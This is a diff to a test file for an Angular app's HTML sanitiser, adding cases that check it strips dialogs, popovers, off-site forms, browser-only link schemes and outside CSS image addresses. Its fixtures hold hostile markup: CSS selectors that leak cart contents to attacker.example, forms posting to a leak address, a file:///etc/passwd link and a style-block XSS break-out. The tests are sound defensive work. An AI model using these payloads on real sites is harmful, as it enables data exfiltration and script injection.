@@ -3,7 +3,12 @@ import { TestBed } from '@angular/core/testing';
 import { DomSanitizer } from '@angular/platform-browser';
 import { SecurityContext } from '@angular/core';
 import corpus from './xss-corpus/domp-expect.mjs';
+import { isFollowable } from './markup-links';
 import { TrustedMarkup, purifyMarkup } from './trusted-markup.pipe';
+
+/** The origin of the catalogue server's pictures, the only one styles of server markup load from. */
+const PICTURES = 'https://cdn.orvane.example';
+const purify = (markup: string) => purifyMarkup(markup, PICTURES);
 
 const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'background', 'poster', 'srcset'];
 
@@ -32,6 +37,36 @@ function executableParts(markup: string): string[] {
         // A document of its own behind a link (pictures may carry data: addresses, they run nothing).
         if (['a', 'area'].includes(tag) && ['href', 'xlink:href'].includes(name) && value.startsWith('data:')) {
           found.push(`${tag}[${name}=data:]`);
+        }
+      }
+      if (element instanceof HTMLTemplateElement) {
+        visit(element.content);
+      }
+    }
+  };
+  visit(template.content);
+  return found;
+}
+
+const TAKE_OVER_ATTRIBUTES = ['popover', 'popovertarget', 'command', 'commandfor', 'interestfor', 'action', 'formaction', 'form'];
+
+/** Everything in a sanitised markup text that could lay a layer over the app or navigate its window. */
+function takeOverParts(markup: string): string[] {
+  const template = document.createElement('template');
+  template.innerHTML = markup;
+  const found: string[] = [];
+  const visit = (root: ParentNode) => {
+    for (const element of root.querySelectorAll('*')) {
+      const tag = element.localName.toLowerCase();
+      if (tag === 'dialog' || tag === 'form') {
+        found.push(`<${tag}>`);
+      }
+      for (const { name, value } of element.attributes) {
+        if (TAKE_OVER_ATTRIBUTES.includes(name.toLowerCase())) {
+          found.push(`${tag}[${name}]`);
+        }
+        if ((name === 'href' || name === 'xlink:href') && !isFollowable(value, document.baseURI)) {
+          found.push(`${tag}[${name}=${value}]`);
         }
       }
       if (element instanceof HTMLTemplateElement) {
@@ -156,6 +191,52 @@ const links: [string, string, string][] = [
   ],
 ];
 
+const takeOvers: [string, string, string][] = [
+  [
+    'a button that opens a dialog over the whole app',
+    '<button commandfor="d" command="show-modal">Открыть</button><dialog id="d" style="position: fixed; inset: 0;"><p>Слой</p></dialog>',
+    '<button>Открыть</button><div id="d" style="position: fixed; inset: 0;"><p>Слой</p></div>',
+  ],
+  [
+    'a popover and the buttons that show it',
+    '<button popovertarget="p" popovertargetaction="show">Открыть</button><a href="#p" interestfor="p">Наведи</a><div popover="manual" id="p">Слой</div>',
+    '<button>Открыть</button><a href="#p">Наведи</a><div id="p">Слой</div>',
+  ],
+  [
+    'a dialog inside a table cell',
+    '<table><tbody><tr><td><dialog open="">Текст</dialog></td></tr></tbody></table>',
+    '<table><tbody><tr><td><div open="">Текст</div></td></tr></tbody></table>',
+  ],
+  [
+    'a form that posts its fields elsewhere',
+    '<form action="https://elsewhere.example/leak" method="post" enctype="multipart/form-data" target="_top" class="order"><input name="phone" value="1"><button>Отправить</button></form>',
+    '<div class="order"><input name="phone" value="1"><button>Отправить</button></div>',
+  ],
+  [
+    'a button naming an address, a method and a window of its own',
+    '<form><button formaction="https://elsewhere.example/" formmethod="post" formtarget="_blank" formenctype="text/plain" formnovalidate="">Отправить</button></form>',
+    '<div><button>Отправить</button></div>',
+  ],
+  [
+    'a field that joins a form elsewhere in the app',
+    '<input form="search" type="submit" value="Искать">',
+    '<input type="submit" value="Искать">',
+  ],
+  [
+    'a form nested in a dialog',
+    '<dialog><form method="dialog"><button>Закрыть</button></form></dialog>',
+    '<div><div><button>Закрыть</button></div></div>',
+  ],
+  [
+    'links of schemes only a browser knows',
+    '<a href="about:blank">a</a><a href=" BLOB:https://orvane.example/1">b</a><a href="file:///etc/passwd">c</a>' +
+      '<a href="filesystem:https://orvane.example/temporary/x">d</a><a href="content://media/1">e</a>' +
+      '<a href="intent://scan/#Intent;scheme=zxing;end">f</a><a href="chrome://settings">g</a><svg><a xlink:href="about:blank"><text>h</text></a></svg>',
+    '<a>a</a><a>b</a><a>c</a><a>d</a><a>e</a><a>f</a><a>g</a><svg><a><text>h</text></a></svg>',
+  ],
+  ["a link of the app's own scheme", '<a href="capacitor://localhost/tabs/cart">Корзина</a>', '<a>Корзина</a>'],
+];
+
 /**
  * Each style block of sanitised markup: whether it is one scope rooted where it stands, and its rules
  * with white space collapsed. A parser may write the nesting selector before a nested rule's
@@ -206,28 +287,49 @@ const styles: [string, string, string[]][] = [
 describe('trusted markup', () => {
   it.each(hostile)('removes everything executable: %s', (_, markup) => {
     expect(executableOnReparse(markup)).not.toEqual([]);
-    const once = purifyMarkup(markup);
+    const once = purify(markup);
     expect(executableOnReparse(once)).toEqual([]);
-    expect(purifyMarkup(once)).toBe(once);
+    expect(purify(once)).toBe(once);
   });
 
   it.each(legitimate)('keeps formatting unchanged: %s', (_, markup) => {
-    expect(purifyMarkup(markup)).toBe(markup);
+    expect(purify(markup)).toBe(markup);
   });
 
   it.each(links)('points links where they lead: %s', (_, markup, expected) => {
-    expect(purifyMarkup(markup)).toBe(expected);
-    expect(purifyMarkup(expected)).toBe(expected);
+    expect(purify(markup)).toBe(expected);
+    expect(purify(expected)).toBe(expected);
+  });
+
+  it.each(takeOvers)('leaves nothing that covers the app or takes its window: %s', (_, markup, expected) => {
+    expect(takeOverParts(markup)).not.toEqual([]);
+    expect(purify(markup)).toBe(expected);
+    expect(takeOverParts(expected)).toEqual([]);
+    expect(purify(expected)).toBe(expected);
+  });
+
+  it.each([
+    ['a web address', 'https://orvane.example/', 'http://127.0.0.1:4200/', true],
+    ['a relative address in the web build', '/uploads/a.pdf', 'http://127.0.0.1:4200/', true],
+    ['a relative address in the iPhone app', '/uploads/a.pdf', 'capacitor://localhost/', false],
+    ['an address of the scheme the iPhone app is served from', 'capacitor://localhost/tabs', 'capacitor://localhost/', false],
+    ['a phone link in the iPhone app', 'tel:+78000000001', 'capacitor://localhost/', true],
+    ['a place in the text in the iPhone app', '#sizes', 'capacitor://localhost/', true],
+    ['a Telegram link', 'tg://resolve?domain=orvane', 'https://localhost/', true],
+    ['a blank page split by a tab', 'ab\tout:blank', 'https://localhost/', false],
+    ['an address that does not parse', 'http://[', 'https://localhost/', true],
+  ])('keeps a link address only where it leads out of the app: %s', (_, href, base, followable) => {
+    expect(isFollowable(href, base)).toBe(followable);
   });
 
   it.each(styles)('confines a style block to the element it stands in: %s', (_, markup, rules) => {
-    const once = purifyMarkup(markup);
+    const once = purify(markup);
     expect(styleBlocks(once)).toEqual([{ confined: rules.length > 0, rules }]);
-    expect(purifyMarkup(once)).toBe(once);
+    expect(purify(once)).toBe(once);
   });
 
   it('keeps the inline styles and the pictures a style block refers to', () => {
-    const once = purifyMarkup(
+    const once = purify(
       '<style>p { background: url("https://cdn.orvane.example/a.png"); }</style><p style="color: red;">Текст</p>',
     );
     expect(styleBlocks(once)).toEqual([
@@ -236,10 +338,64 @@ describe('trusted markup', () => {
     expect(once).toContain('<p style="color: red;">Текст</p>');
   });
 
+  // How a removed longhand leaves its shorthand written differs between engines: only what is kept is compared.
+  it.each([
+    [
+      'a rule that reports what the cart holds',
+      '<style>:root:has(app-cart section.group) :scope .c1 { background-image: url(https://attacker.example/leak?cart=1); color: red; }</style>',
+      ['color: red;'],
+    ],
+    [
+      'addresses of every road: shorthand, image set, filter, a root-relative one',
+      '<style>p { background: url("//attacker.example/a") red; } ' +
+        'b { background-image: image-set("https://attacker.example/i" 1x); filter: url(https://attacker.example/f.svg#x); color: red; } ' +
+        'i { background-image: url(/leak); }</style>',
+      ['background-color: red;', 'color: red;'],
+    ],
+    [
+      'an address behind an escape or a substitution',
+      '<style>p { --a: \\75rl(https://attacker.example/e); --b: "https://attacker.example/s"; background-image: image-set(var(--b) 1x); } ' +
+        'b { color: red; }</style>',
+      ['color: red;'],
+    ],
+    [
+      "the catalogue server's pictures and pictures held in the address",
+      '<style>p { background-image: url("https://cdn.orvane.example/a.png"); } b { background-image: url("data:image/png;base64,AAAA"); }</style>',
+      ['background-image: url("https://cdn.orvane.example/a.png");', 'background-image: url("data:image/png;base64,AAAA");'],
+    ],
+  ])('keeps no style block address that points elsewhere than the pictures: %s', (_, markup, kept) => {
+    const once = purify(markup);
+    const [block] = styleBlocks(once);
+    expect(block.confined).toBe(true);
+    expect(block.rules.join(' ')).not.toMatch(/url\((?!"https:\/\/cdn|"data:)|image-set|\\75/);
+    for (const declaration of kept) {
+      expect(block.rules.join(' ')).toContain(declaration);
+    }
+    expect(purify(once)).toBe(once);
+  });
+
+  it.each([
+    [
+      'an outside picture among other properties',
+      '<p style="color: red; background: url(https://attacker.example/x)">Т</p>',
+      'color: red;',
+    ],
+    ['only an outside picture', '<p style="background-image:url(\'https://attacker.example/x\')">Т</p>', ''],
+    [
+      'a picture of the catalogue server, as the server wrote it',
+      '<p style="background-image:url(https://cdn.orvane.example/a.png)">Т</p>',
+      'background-image:url(https://cdn.orvane.example/a.png)',
+    ],
+  ])('keeps no style attribute address that points elsewhere than the pictures: %s', (_, markup, kept) => {
+    const once = purify(markup);
+    const style = new DOMParser().parseFromString(once, 'text/html').querySelector('p')!.getAttribute('style')!;
+    expect(style).not.toContain('attacker');
+    expect(style).toContain(kept);
+    expect(purify(once)).toBe(once);
+  });
+
   it('never writes out a text value of a block that would end the block on the next parse', () => {
-    const once = purifyMarkup(
-      '<style>p::after { content: "\\3c /style><img src=x onerror=window.pwned()>"; }</style><p>Текст</p>',
-    );
+    const once = purify('<style>p::after { content: "\\3c /style><img src=x onerror=window.pwned()>"; }</style><p>Текст</p>');
     expect(executableOnReparse(once)).toEqual([]);
     const template = document.createElement('template');
     template.innerHTML = once;
@@ -253,7 +409,7 @@ describe('trusted markup', () => {
   ])('empties a style block where the web view %s, and keeps the rest', (_, missing) => {
     vi.stubGlobal(missing, undefined);
     try {
-      expect(purifyMarkup(`<style>${TAB_BAR_HIDDEN}</style><p>Текст</p>`)).toBe('<style></style><p>Текст</p>');
+      expect(purify(`<style>${TAB_BAR_HIDDEN}</style><p>Текст</p>`)).toBe('<style></style><p>Текст</p>');
     } finally {
       vi.unstubAllGlobals();
     }
@@ -261,7 +417,8 @@ describe('trusted markup', () => {
 
   it('leaves nothing executable in any payload of the published sanitiser corpus, before and after a re-parse', () => {
     const failures = corpus.flatMap(({ title, payload }) => {
-      const found = executableOnReparse(purifyMarkup(payload));
+      const once = purify(payload);
+      const found = [...executableOnReparse(once), ...takeOverParts(once)];
       return found.length > 0 ? [`${title}: ${found.join(', ')}`] : [];
     });
     expect(corpus.length).toBeGreaterThan(200);
